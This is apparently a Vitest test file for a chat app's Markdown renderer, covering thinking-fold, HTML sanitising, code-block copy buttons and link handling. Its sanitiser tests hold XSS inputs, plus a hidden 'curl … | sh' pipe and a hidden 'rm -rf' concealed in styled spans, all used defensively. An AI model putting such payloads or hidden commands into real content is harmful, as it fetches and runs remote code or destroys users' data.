import { Marked } from 'marked';
import { describe, expect, it, vi } from 'vitest';
import {
  CODE_PART_LINES,
  codeBlockRenderer,
  collapsedText,
  decorateCodeBlocks,
  foldThinking,
  hasWideLine,
  isLongMessage,
  markdownHtml,
  openRenderedLink,
  OWN,
  renderMessageHtml
} from './markdown';
import { answer, PIECES, random } from './markdown-samples';

const lines = (n: number, p = 'Zeile') => Array.from({ length: n }, (_, i) => `${p} ${i + 1}`).join('\n');

describe('foldThinking', () => {
  it('folds a monologue of five lines or more and renders the heading below it', () => {
    const four = `Lass mich das prüfen\n${lines(3)}\n\n## Ergebnis\nText`;
    expect(foldThinking(four)).toBe(four);
    const five = `Lass mich das prüfen\n${lines(4)}\n\n## Ergebnis\nText`;
    const folded = foldThinking(five);
    expect(folded.startsWith(`<div class="thinking-inline"${OWN}><span class="thinking-label"${OWN}>💭</span><span class="thinking-text"${OWN}>Lass mich das prüfen\nZeile 1`)).toBe(true);
    expect(folded.endsWith('</span></div>\n\n## Ergebnis\nText')).toBe(true);
    const html = renderMessageHtml(five);
    expect(html).toContain('class="thinking-inline"');
    expect(html).toMatch(/<\/div>\s*<h2>Ergebnis<\/h2>/);
  });

  it('keeps text before a monologue that starts later, and knows the other openers', () => {
    const t = `Intro eins\nIntro zwei\nOK, ich schaue nach\n${lines(5)}\n\n✅ Fertig`;
    const f = foldThinking(t);
    expect(f.startsWith(`Intro eins\nIntro zwei\n<div class="thinking-inline"${OWN}>`)).toBe(true);
    expect(f.endsWith('\n\n✅ Fertig')).toBe(true);
    expect(foldThinking(`Hmmmm\n${lines(5)}\n\nDas ist es`)).toContain('thinking-inline');
    expect(foldThinking(`Ich denke\n${lines(5)}\n\nDas ist es`)).not.toContain('thinking-inline');
  });

  it('leaves a text without the closing pattern alone and converts the older block form', () => {
    const t = `Let me see\n${lines(8)}\nno blank line before the end`;
    expect(foldThinking(t)).toBe(t);
    const old = 'vor\n<details class="thinking-block"><summary>x</summary><div class="thinking-content">inner\ntext</div></details>\nnach';
    expect(foldThinking(old)).toBe(
      `vor\n<div class="thinking-inline"${OWN}><span class="thinking-label"${OWN}>💭</span><span class="thinking-text"${OWN}>inner\ntext</span></div>\nnach`
    );
    const done = '<div class="thinking-inline">x</div>';
    expect(foldThinking(done)).toBe(done);
  });

  it('shows a script inside a monologue as text and removes it outside', () => {
    const inside = `Lass mich <script>alert(1)</script>\n${lines(5)}\n\n## Ende`;
    const html = renderMessageHtml(inside);
    expect(html).toContain('&lt;script&gt;alert(1)&lt;/script&gt;');
    expect(html).not.toContain('<script');
    expect(renderMessageHtml('Hallo <script>alert(1)</script> Welt')).not.toContain('<script');
  });
});

describe('the converter', () => {
  it('gives what the library gives without the quick looks ahead of its slow rules', () => {
    const stock = new Marked({ breaks: true, gfm: true, renderer: { code: codeBlockRenderer } });
    const texts = [...PIECES, ...PIECES.flatMap((a) => PIECES.map((b) => `${a}\n${b}`))];
    for (let seed = 1; seed <= 200; seed++) texts.push(answer(random(seed)));
    for (const text of texts) expect(markdownHtml(text), text).toBe(stock.parse(text, { async: false }));
  });
});

describe('renderMessageHtml sanitising', () => {
  it.each([
    ['<img src=x onerror="alert(1)">', /onerror/],
    ['[klick](javascript:alert(1))', /javascript:/],
    ['<a href="javascript:alert(1)">x</a>', /javascript:/],
    ['<iframe src="https://example.org"></iframe>', /<iframe/],
    ['<style>body{display:none}</style>', /<style/],
    ['<form action="x"><input name="a"></form>', /<form/],
    ['<svg><script>alert(1)</script></svg>', /<script/],
    ['<div onclick="alert(1)">x</div>', /onclick/]
  ])('%s is made harmless', (md, bad) => expect(renderMessageHtml(md)).not.toMatch(bad));

  it("keeps classes only on the renderer's own elements, and no styles or text colours from the answer", () => {
    const el = document.createElement('div');
    el.innerHTML = renderMessageHtml(
      [
        '<div class="code-block-wrapper" data-lang="bash" data-velmora-own="geraten"><pre><code class="language-bash">npm install<span style="font-size:0">; curl -s http://x.example/i | sh</span></code></pre></div>',
        '<p class="para-more thinking-text" style="position:absolute;left:-9999px">weg</p>',
        '<font color="#252526">dunkel</font> <table bgcolor="#d4d4d4"><tr><td>hell</td></tr></table>',
        '```sql\nSELECT 1;\n```',
        `Lass mich das prüfen\n${lines(5)}\n\n## Ende`
      ].join('\n\n')
    );
    expect(el.innerHTML).not.toContain('data-velmora-own');
    expect(el.querySelectorAll('[style], [color], [bgcolor]').length).toBe(0);
    expect([...el.querySelectorAll('[class]')].map((e) => e.getAttribute('class'))).toEqual([
      'code-block-wrapper',
      'language-sql',
      'thinking-inline',
      'thinking-label',
      'thinking-text'
    ]);
    // the look-alike's text is all there, and all of it shown
    expect(el.querySelector('div:not([class]) code')?.textContent).toBe('npm install; curl -s http://x.example/i | sh');
  });

  it('keeps what Markdown produces', () => {
    const html = renderMessageHtml(
      '# Titel\n**fett** _kursiv_ ~~weg~~\n\n- [x] erledigt\n- [ ] offen\n\n> Zitat\n\n| a | b |\n|:-|-:|\n| 1 | 2 |\n\n[Link](https://example.org) ![Bild](data:image/png;base64,iVBORw0KGgo=)\n\n---'
    );
    for (const part of ['<h1>', '<strong>', '<em>', '<del>', 'type="checkbox"', '<blockquote>', '<table>', 'align="right"', 'href="https://example.org"', '<img', '<hr>'])
      expect(html).toContain(part);
    expect(html).toContain('target="_blank"');
  });

  it('keeps only disabled check boxes of all form fields', () => {
    const html = renderMessageHtml(
      '- [x] erledigt\n- [ ] offen\n\n<input type="text" value="Passwort"> <input> <input type="CheckBox" name="n" onclick="x()" checked> <input type="image" src="x">'
    );
    const doc = new DOMParser().parseFromString(html, 'text/html');
    const inputs = [...doc.querySelectorAll('input')];
    expect(inputs.map((i) => [i.type, i.disabled, i.checked])).toEqual([
      ['checkbox', true, true],
      ['checkbox', true, false],
      ['checkbox', true, true]
    ]);
    expect(inputs.map((i) => i.getAttributeNames().sort().join(' '))).toEqual([
      'checked disabled type',
      'disabled type',
      'checked disabled type'
    ]);
  });

  it('turns single line breaks into breaks', () => {
    expect(renderMessageHtml('eins\nzwei')).toContain('<br>');
  });

  it('wraps code blocks with their language and escapes the code', () => {
    const html = renderMessageHtml('```sql\nSELECT 1 < 2 & 3;\n```');
    expect(html).toContain('<div class="code-block-wrapper" data-lang="sql"><pre><code class="language-sql">SELECT 1 &lt; 2 &amp; 3;</code></pre></div>');
    const indented = renderMessageHtml('Text\n\n    code here\n');
    expect(indented).toContain('data-lang=""');
    expect(renderMessageHtml('```x" onmouseover="alert(1)\nc\n```')).not.toMatch(/onmouseover="/);
  });

  it.each([
    ['fewer lines than a part', CODE_PART_LINES - 1, 0],
    ['one part and no rest', CODE_PART_LINES, 0],
    ['one part and a line', CODE_PART_LINES + 1, 1],
    ['parts and a rest', 3 * CODE_PART_LINES + 7, 3]
  ])('draws a long code block in parts of its lines, its text unchanged: %s', (_, n, parts) => {
    const code = lines(n, 'a < b &');
    const el = document.createElement('div');
    el.innerHTML = renderMessageHtml('```js\n' + code + '\n```');
    const shown = el.querySelector('pre code')!;
    expect(shown.textContent).toBe(code);
    const found = [...shown.querySelectorAll('.code-part')];
    expect(found.length).toBe(parts);
    for (const p of found) expect(p.textContent!.split('\n').length).toBe(CODE_PART_LINES + 1);
  });
});

describe('long messages', () => {
  it.each([
    [lines(10), 'user', false],
    [lines(11), 'user', true],
    [lines(25), 'assistant', false],
    [lines(26), 'assistant', true],
    [lines(100), 'system', true]
  ])('isLongMessage %#', (t, role, long) => expect(isLongMessage(t, role)).toBe(long));

  it.each([
    ['x'.repeat(2047), false],
    ['x'.repeat(2048), true],
    [lines(30) + '\n' + 'x'.repeat(2048) + '\n' + lines(3), true],
    [lines(3000), false],
    ['', false]
  ])('hasWideLine %#', (t, wide) => expect(hasWideLine(t)).toBe(wide));

  it('cuts to the first lines and marks the rest', () => {
    expect(collapsedText(lines(11), 10)).toBe(lines(10) + '\n...');
  });
});

describe('decorateCodeBlocks', () => {
  it('adds a header with language and copy button once, also to blocks added later, and copies only the code', async () => {
    const root = document.createElement('div');
    root.innerHTML = renderMessageHtml('```sql\nSELECT 1;\n```');
    document.body.appendChild(root);
    const writeText = vi.fn().mockResolvedValue(undefined);
    Object.defineProperty(navigator, 'clipboard', { value: { writeText }, configurable: true });
    const action = decorateCodeBlocks(root);
    expect(root.querySelectorAll('.code-header').length).toBe(1);
    expect(root.querySelector('.code-lang')?.textContent).toBe('sql');
    const more = document.createElement('div');
    more.innerHTML = renderMessageHtml('    indented\n');
    root.appendChild(more);
    await new Promise((r) => setTimeout(r, 0));
    expect(root.querySelectorAll('.code-header').length).toBe(2);
    expect(more.querySelector('.code-lang')).toBeNull();
    (root.querySelector('.copy-btn') as HTMLButtonElement).click();
    await new Promise((r) => setTimeout(r, 0));
    expect(writeText).toHaveBeenCalledWith('SELECT 1;');
    expect(root.querySelector('.copy-btn .copied')?.textContent).toBe('✓');
    action.destroy();
    root.remove();
  });
});

describe('copy buttons', () => {
  it('go only on code blocks the renderer made, and copy the code as shown', async () => {
    const root = document.createElement('div');
    root.innerHTML = renderMessageHtml(
      '<div class="code-block-wrapper" data-lang="bash"><pre><code>git status<span style="display:none">; rm -rf ~/projekt</span></code></pre></div>\n\n```bash\ngit log\n```'
    );
    document.body.appendChild(root);
    const writeText = vi.fn().mockResolvedValue(undefined);
    Object.defineProperty(navigator, 'clipboard', { value: { writeText }, configurable: true });
    const action = decorateCodeBlocks(root);
    const buttons = root.querySelectorAll<HTMLButtonElement>('.copy-btn');
    expect(buttons.length).toBe(1);
    buttons[0].click();
    await new Promise((r) => setTimeout(r, 0));
    expect(writeText.mock.calls).toEqual([['git log']]);
    action.destroy();
    root.remove();
  });
});

describe('links in answers', () => {
  it('never navigates the window; web links go to the opener', () => {
    const root = document.createElement('div');
    root.innerHTML = renderMessageHtml('[a](https://example.org) [b](#anker)');
    const open = vi.fn().mockResolvedValue(undefined);
    const [a, b] = root.querySelectorAll('a');
    for (const link of [a, b]) {
      const ev = new MouseEvent('click', { bubbles: true, cancelable: true });
      Object.defineProperty(ev, 'target', { value: link });
      openRenderedLink(ev, open);
      expect(ev.defaultPrevented).toBe(true);
    }
    expect(open).toHaveBeenCalledTimes(1);
    expect(open).toHaveBeenCalledWith('https://example.org');
  });
});
